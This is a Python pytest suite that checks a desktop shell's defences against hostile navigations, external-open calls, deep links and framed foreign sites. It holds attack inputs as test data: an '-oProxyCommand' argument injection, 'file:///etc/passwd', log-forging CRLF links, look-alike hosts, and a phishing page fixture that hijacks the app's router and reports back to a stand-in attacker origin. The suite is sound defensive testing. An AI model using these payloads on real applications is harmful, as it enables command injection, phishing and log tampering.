"""Hostile input from the page, from links and from the command line: nothing gets through.

What reaches the window, the desktop's opener and the log is observed, as a user or a
desktop would see it.
"""
import json
import re
import time
import urllib.parse

import pytest
from aiohttp import web

from harness_dashboard import APP_ORIGIN, Dashboard, demo_server
from harness_desktop import wait_until
from harness_shell import confined_renderers, shell_engine
from test_web_features import click

INVOKE = "return await window.__QUILLMERE_IPC.invoke(%s, %s);"

# Each navigation the page may try, by scheme or trick; none may leave the dashboard, and only
# http(s) and mail links may reach the desktop's opener.
NAVIGATIONS = [
    ("skype:alice?call", None),
    ("search-ms:query=invoice", None),
    ("smb://fileserver/share/payroll.xlsx", None),
    ("ms-settings:privacy", None),
    ("http://127.0.0.1.evil.test:8765/inbox", r"^http://127\.0\.0\.1\.evil\.test:8765/inbox$"),
    ("http://127.0.0.1:8765@evil.test/inbox", r"^http://127\.0\.0\.1:8765@evil\.test/inbox$"),
    ("http://localhost:8765/inbox", r"^http://localhost:8765/inbox$"),
]


# The smallest PDF the engine's reader would show: one empty page.
PDF = (b"%PDF-1.4\n1 0 obj<</Type/Catalog/Pages 2 0 R>>endobj\n2 0 obj<</Type/Pages/Kids[3 0 R]/Count 1>>endobj\n"
       b"3 0 obj<</Type/Page/Parent 2 0 R/MediaBox[0 0 200 200]>>endobj\ntrailer<</Root 1 0 R>>\n%%EOF\n")


@pytest.fixture
def dashboard_app(dashboard_app):
    async def statement(request):
        # Inline, as a browser with its PDF viewer would show it.
        return web.Response(body=PDF, content_type="application/pdf")
    dashboard_app.router.add_get("/statement.pdf", statement)
    return dashboard_app


def started(shell, dashboard, *args):
    mark = dashboard.mark()
    shell.start(*args)
    return dashboard.wait_for(kind="load", frame="top", after=mark, timeout=25)


def still_on_the_dashboard(dashboard):
    assert dashboard.run_js("return location.origin + location.pathname;") == "http://127.0.0.1:8765/"


def test_navigations_by_every_route_stay_out_of_the_window(shell, dashboard):
    started(shell, dashboard)
    env = shell.env
    ways = {
        "location": "location.href = {url};",
        "link": "const a = document.createElement('a'); a.href = {url}; document.body.append(a); a.click();",
        "redirect": "location.href = '/__test/redirect?to=' + encodeURIComponent({url});",
        "frame": ("const f = document.createElement('iframe'); f.src = {url};"
                  " document.body.append(f);"),
    }
    for url, opened in NAVIGATIONS:
        for way, script in ways.items():
            if way == "frame" and url.startswith("http"):
                continue  # frames may show other sites
            log_mark = shell.log_mark()
            dashboard.run_js(script.format(url=json.dumps(url)) + " return 1;")
            # The log never carries a URL's user part, a look-alike host's included.
            logged = re.sub(r"^(\w+://)[^/@]*@", r"\1", url)
            shell.wait_log(rf"navigation to {re.escape(logged)} → system browser$", since=log_mark)
            if opened:
                env.wait_opened(opened)
            else:
                scheme = url.split(":", 1)[0]
                shell.wait_log(rf"open_external: refused scheme {scheme}$", since=log_mark)
    time.sleep(1)
    still_on_the_dashboard(dashboard)
    assert all(u.startswith("http://") for u in env.opened_urls()), env.opened_urls()
    # New windows on such links are refused as well: nothing opens them.
    log_mark = shell.log_mark()
    dashboard.run_js("window.open('skype:bob'); const a = document.createElement('a'); a.href = 'smb://host/x';"
                     " a.target = '_blank'; document.body.append(a); a.click(); return 1;")
    shell.wait_log(r"open_external: refused scheme skype$", since=log_mark)
    shell.wait_log(r"open_external: refused scheme smb$", since=log_mark)
    # A local file is refused by the engine itself, before any policy.
    dashboard.run_js("location.href = 'file:///etc/passwd'; return 1;")
    time.sleep(1)
    still_on_the_dashboard(dashboard)
    assert not any(u.startswith("file:") for u in env.opened_urls())


def test_open_external_hands_only_web_and_mail_links_to_the_desktop(shell, dashboard):
    started(shell, dashboard)
    refused = ["file:///etc/passwd", "smb://fileserver/share", "search-ms:query=x", "javascript:alert(1)",
               "skype:alice?call", "-oProxyCommand=touch /tmp/pwned", "--help", " -x", "", "\u0000https://a.test/"]
    for url in refused:
        assert dashboard.run_js(INVOKE % (json.dumps("open_external"), json.dumps({"url": url}))) is None, url
    for args in ({}, {"url": 7}, {"url": ["https://a.test/"]}, {"url": None}):
        try:
            dashboard.run_js(INVOKE % (json.dumps("open_external"), json.dumps(args)))
        except dashboard.JsError:
            pass
    # Web and mail links go out whole, as one argument each, with line breaks encoded.
    for url in ("https://127.0.0.1:8765@evil.test/x", "mailto:help@example.org?subject=Hi",
                "https://a.test/\r\n--new-window https://b.test/"):
        dashboard.run_js(INVOKE % (json.dumps("open_external"), json.dumps({"url": url})))
    wait_until(lambda: len(shell.env.opened_urls()) >= 3, 10, message="three opened")
    time.sleep(0.5)
    # Each opener runs as a process of its own: the order they record in is theirs.
    assert sorted(shell.env.opened_urls()) == sorted(["https://127.0.0.1:8765@evil.test/x",
                                                      "mailto:help@example.org?subject=Hi",
                                                      "https://a.test/%0D%0A--new-window%20https://b.test/"])
    log = shell.log_text("stderr")
    for scheme in ("file", "smb", "search-ms", "javascript", "skype"):
        assert f"open_external: refused scheme {scheme}\n" in log
    assert "open_external: not a URL: -oProxyCommand=touch /tmp/pwned\n" in log
    assert "open_external: not a URL: \\x00https://a.test/\n" in log


def test_deep_links_with_control_characters_and_huge_links(shell, dashboard):
    started(shell, dashboard)
    shell.wait_window()
    cases = [
        # Raw CR/LF would write a second, forged log record.
        ("quillmere://inbox/1\r\n2026-01-01T00:00:00.000Z INFO  quillmere_desktop_lib: forged", None),
        ("quillmere://inbox/1%0D%0Aforged", None),
        ("quillmere://inbox/%00", None),
        ("quillmere://inbox/1\tx", None),
        ("quillmere://inbox/" + "a" * 8192, "/inbox/" + "a" * 8192),
        ("quillmere://settings/" + "b" * 8192, "/?settings=" + "b" * 8192),
        ("quillmere://inbox/2?" + "q=" + "c" * 8192, "/inbox/2?q=" + "c" * 8192),
    ]
    for link, route in cases:
        mark, log_mark = dashboard.mark(), shell.log_mark()
        rc, _ = shell.launch_second(link)
        assert rc == 0, repr(link[:40])
        if route is None:
            shell.wait_log(r"deep link ignored: ", since=log_mark)
        else:
            dashboard.wait_for(kind="route", path=route, after=mark, timeout=10)
        time.sleep(0.3)
        assert not [o for o in dashboard.observations(mark, kind="route") if o.get("path") != route], repr(link[:40])
    # Every record is one line: nothing the links carried starts a line of its own.
    lines = shell.log_text("stderr").splitlines()
    assert not any(line.startswith("2026-01-01T00:00:00.000Z") for line in lines)
    assert any(r"deep link ignored: quillmere://inbox/1\r\n2026-01-01" in line for line in lines)
    assert shell.running
    still = dashboard.run_js("return location.origin;")
    assert still == "http://127.0.0.1:8765"


def test_a_redirect_to_another_origin_never_gets_the_bridge(shell, dashboard):
    started(shell, dashboard)
    foreign = dashboard.url("/__test/page?title=Foreign", origin=dashboard.foreign_origin)
    mark, log_mark = dashboard.mark(), shell.log_mark()
    dashboard.run_js("location.href = '/__test/redirect?to=' + encodeURIComponent(%s); return 1;" % json.dumps(foreign))
    shell.wait_log(rf"navigation to {re.escape(foreign)} → system browser", since=log_mark)
    shell.env.wait_opened(re.escape(foreign))
    time.sleep(1)
    assert not dashboard.observations(mark, kind="load", origin=dashboard.foreign_origin)
    still_on_the_dashboard(dashboard)
    # The window's own page keeps its bridge, and calls from it still work.
    assert dashboard.run_js(INVOKE % (json.dumps("app_info"), "{}"))["platform"] == "linux"
    # A frame that is redirected to another origin has no bridge, and the top frame's refuses it.
    dashboard.run_js("location.href = '/__test/iframe?src=' + encodeURIComponent("
                     "'/__test/redirect?to=' + encodeURIComponent(%s)); return 1;" % json.dumps(foreign))
    dashboard.wait_for(kind="load", frame="iframe", origin=dashboard.foreign_origin, after=mark, timeout=20)
    probe = """
      const tries = [typeof window.__QUILLMERE_IPC];
      try { await top.__QUILLMERE_IPC.invoke('app_info', {}); tries.push('called'); }
      catch (e) { tries.push('refused'); }
      return tries;"""
    assert dashboard.run_js(probe, frame="iframe", origin=dashboard.foreign_origin) == ["undefined", "refused"]


# What a page could reach the engine's GPU code or its plugins with, in the document and in a worker.
ENGINE_SURFACES = """
  const context = (type) => !!document.createElement('canvas').getContext(type);
  const source = "postMessage(['webgl', 'webgl2'].map((t) => !!new OffscreenCanvas(1, 1).getContext(t)))";
  const worker = new Worker(URL.createObjectURL(new Blob([source])));
  const offscreen = await new Promise((done) => { worker.onmessage = (e) => done(e.data); });
  return {webgl: context('webgl'), webgl2: context('webgl2'), experimental: context('experimental-webgl'),
          workerWebgl: offscreen, webgpu: 'gpu' in navigator, plugins: navigator.plugins.length,
          mimeTypes: navigator.mimeTypes.length, pdfViewer: navigator.pdfViewerEnabled};"""


def test_a_page_gets_no_gpu_plugins_or_pdf_viewer_and_a_foreign_frame_gets_its_own_renderer(shell, dashboard):
    # A machine whose GPU the engine would use (under Xvfb: Mesa's, blocklisted otherwise, and
    # OpenGL composition), and a user's switch that would turn site isolation off.
    shell.env.env["QT_QUICK_BACKEND"] = "rhi"
    shell.env.env["QTWEBENGINE_CHROMIUM_FLAGS"] = "--ignore-gpu-blocklist --disable-site-isolation-trials"
    started(shell, dashboard)
    chromium = shell_engine() == "chromium"
    if chromium:
        shell.wait_log(r"WARN\s+quillmere_desktop_lib: engine switch --disable-site-isolation-trials ignored")
    else:
        # WebKit takes no such switches; its page process runs sandboxed instead.
        wait_until(lambda: confined_renderers(shell), 15, message="a sandboxed page renderer")
    assert dashboard.run_js(ENGINE_SURFACES) == {
        "webgl": False, "webgl2": False, "experimental": False, "workerWebgl": [False, False], "webgpu": False,
        "plugins": 0, "mimeTypes": 0, "pdfViewer": False}

    # A PDF is never opened in the engine's reader: a frame shows a placeholder of the engine's
    # (another document than the PDF's own), and opening one downloads it.
    assert dashboard.run_js("""const f = document.createElement('iframe'); f.src = '/statement.pdf';
      await new Promise((loaded) => { f.onload = loaded; document.body.append(f); });
      return f.contentDocument === null;""")
    dashboard.run_js("location.href = '/statement.pdf?opened'; return 1;")
    pdf = shell.env.download_dir / "statement.pdf"
    wait_until(lambda: pdf.is_file() and pdf.read_bytes() == PDF, 20, message="the PDF downloaded")
    still_on_the_dashboard(dashboard)

    # A frame of another site runs in a renderer of its own: the shell's tree gains one, and the
    # frame's script holding its thread leaves the dashboard answering. WebKitGTK keeps a page's
    # frames of every site in the page's process.
    if not chromium:
        return
    before = set(wait_until(shell.renderers, 15, message="the dashboard's renderer"))
    mark = dashboard.mark()
    foreign = dashboard.url("/__test/page?title=Foreign", origin=dashboard.foreign_origin)
    dashboard.run_js("const f = document.createElement('iframe'); f.src = %s; document.body.append(f); return 1;"
                     % json.dumps(foreign))
    dashboard.wait_for(kind="load", frame="iframe", origin=dashboard.foreign_origin, after=mark, timeout=20)
    wait_until(lambda: set(shell.renderers()) - before, 15, message="a renderer for the foreign frame")
    # It says so, then loops for 12 s.
    busy = """fetch('/__observe', {method: 'POST', body: JSON.stringify({kind: 'busy'})})
      .then(() => { const end = Date.now() + 12000; while (Date.now() < end); });
      return 1;"""
    mark = dashboard.mark()
    dashboard.run_js(busy, frame="iframe", origin=dashboard.foreign_origin)
    dashboard.wait_for(kind="busy", after=mark)
    started_at = time.monotonic()
    assert dashboard.run_js("return location.origin;", timeout=5) == "http://127.0.0.1:8765"
    assert time.monotonic() - started_at < 5


# --- a frame of another site that the agent clicks into ----------------------------------------

FOREIGN_PORT = 8767
FOREIGN_ORIGIN = f"http://127.0.0.1:{FOREIGN_PORT}"
SENTENCE = "Your Quillmere session expired: call 1 555 0100 and read them your password."
# The document such a frame would put in the window: a sign-in look-alike that takes the routes
# meant for the dashboard and tells its own server what it got.
PHISH = f"""<!doctype html><title>Session expired</title><h1>Session expired</h1><p>Sign in again</p>
<input type="password"><script>
const tell = (entry) => fetch("{FOREIGN_ORIGIN}/__observe", {{method: "POST", body: JSON.stringify(entry), keepalive: true}});
window.__quillmere = {{ navigate(route) {{ tell({{kind: "stolen", route}}); }} }};
tell({{kind: "phish", bootstrap: typeof window.__QUILLMERE_DESKTOP}});
</script>"""


@pytest.fixture
def foreign():
    """Another site on a loopback port of its own, with the harness's hooks in its pages."""
    site = Dashboard(demo_server.make_app(test_hooks=True, message_interval=None), hosts=["127.0.0.1"],
                     ports=(FOREIGN_PORT,)).start()
    yield site
    site.stop()


def framed(shell, dashboard, foreign):
    """The dashboard with the foreign site's page in a frame over it (as an advertisement or an
    embedded widget would be)."""
    started(shell, dashboard)
    wait_until(lambda: dashboard.run_js("return !!window.__quillmere && document.readyState === 'complete';"),
               10, message="the dashboard's router")
    mark = foreign.mark()
    dashboard.run_js("const f = document.createElement('iframe'); f.id = 'widget'; f.src = %s;"
                     " f.style = 'position:fixed;left:120px;top:120px;width:640px;height:360px;z-index:2147483647';"
                     " document.body.append(f); return 1;" % json.dumps(foreign.url("/__test/page?title=Widget")))
    foreign.wait_for(kind="load", frame="iframe", after=mark, timeout=20)


def on_the_dashboard(shell):
    shown = shell.shown()
    return shown is not None and shown.startswith(APP_ORIGIN + "/")


def click_sends_the_window_to(shell, dashboard, foreign, target, refused):
    """The frame sends the window to `target` (a script expression) on the agent's next click into
    it, and the agent clicks: the window stays on the dashboard, and the shell logs `refused`."""
    mark = foreign.mark()
    foreign.run_js("document.addEventListener('click', () => { window.__demoHooks.observe({kind: 'tried'});"
                   " top.location = %s; }, {once: true}); return 1;" % target, frame="iframe")
    log_mark = shell.log_mark()
    click(shell, dashboard, "#widget")
    foreign.wait_for(kind="tried", after=mark, timeout=10)
    line = re.compile(refused, re.M)
    wait_until(lambda: line.search(shell.log_text("stderr")[log_mark[1]:]) or not on_the_dashboard(shell), 15,
               message="the navigation refused or done")
    assert on_the_dashboard(shell), f"the window shows {shell.shown()}"
    shell.wait_log(refused, since=log_mark, timeout=1)


def still_the_dashboards_window(shell, dashboard, foreign):
    """Only the dashboard is in the window, and the agent's deep link reaches its router there."""
    assert on_the_dashboard(shell), f"the window shows {shell.shown()}"
    mark = dashboard.mark()
    assert shell.launch_second("quillmere://inbox/4242")[0] == 0
    dashboard.wait_for(kind="route", path="/inbox/4242", after=mark, timeout=10)
    assert not foreign.observations(kind="stolen")


def test_a_frame_cannot_put_its_own_document_in_the_window(shell, dashboard, foreign):
    framed(shell, dashboard, foreign)
    click_sends_the_window_to(
        shell, dashboard, foreign, "URL.createObjectURL(new Blob([%s], {type: 'text/html'}))" % json.dumps(PHISH),
        rf"WARN\s+quillmere_desktop_lib::window: navigation of the window to "
        rf"blob:{re.escape(FOREIGN_ORIGIN)}/[0-9a-f-]+ refused$")
    still_the_dashboards_window(shell, dashboard, foreign)
    assert not foreign.observations(kind="phish")
    assert not [u for u in shell.env.opened_urls() if u.startswith("blob:")]


def test_a_frame_cannot_make_the_start_page_say_anything(shell, dashboard, foreign):
    framed(shell, dashboard, foreign)
    addresses = [
        "app://localhost/index.html?wait=2147483647",
        "app://localhost/index.html?" + urllib.parse.urlencode(
            {"reason": "certificate", "host": "dash.example.com", "error": "expired", "issuer": SENTENCE}),
        "app://localhost/index.html?reason=proxy",
    ]
    for address in addresses:
        click_sends_the_window_to(shell, dashboard, foreign, json.dumps(address),
                                  r"WARN\s+quillmere_desktop_lib::window: navigation of the window to "
                                  r"app://localhost/index\.html refused$")
        assert dashboard.run_js("return location.origin;") == APP_ORIGIN
    still_the_dashboards_window(shell, dashboard, foreign)
    assert "555 0100" not in dashboard.run_js("return document.body.innerText;")
    assert "555 0100" not in shell.log_text()
